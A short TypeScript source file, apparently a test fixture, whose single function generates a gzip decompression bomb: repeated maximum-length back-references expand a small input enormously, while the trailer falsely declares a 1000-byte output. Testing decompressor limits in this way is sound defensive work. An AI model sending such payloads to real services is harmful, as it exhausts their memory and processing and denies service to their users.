// Compressed payloads made to cost an inflater more than their size says.

/**
 * One gzip member holding a single fixed-Huffman block: a zero, then matches of 258 bytes at
 * distance 1 until the input is `bytes` long (13 bits for 258 bytes out), and a trailer that
 * says 1000 bytes. An inflater that decodes a block to its end inflates all of it.
 */
export function singleBlockBomb(bytes: number): Uint8Array {
  const out: number[] = [];
  let acc = 0;
  let n = 0;
  const bit = (b: number) => {
    acc |= b << n;
    if (++n === 8) {
      out.push(acc);
      acc = 0;
      n = 0;
    }
  };
  // Huffman codes go most significant bit first; the block header least significant first.
  const code = (value: number, bits: number) => {
    for (let i = bits - 1; i >= 0; i--) bit((value >> i) & 1);
  };
  bit(1);
  bit(1);
  bit(0);
  code(0x30, 8);
  while (out.length < bytes) {
    code(0b11000101, 8);
    code(0, 5);
  }
  code(0, 7);
  if (n > 0) out.push(acc);
  return new Uint8Array([0x1f, 0x8b, 8, 0, 0, 0, 0, 0, 0, 255, ...out, 0, 0, 0, 0, 0xe8, 3, 0, 0]);
}
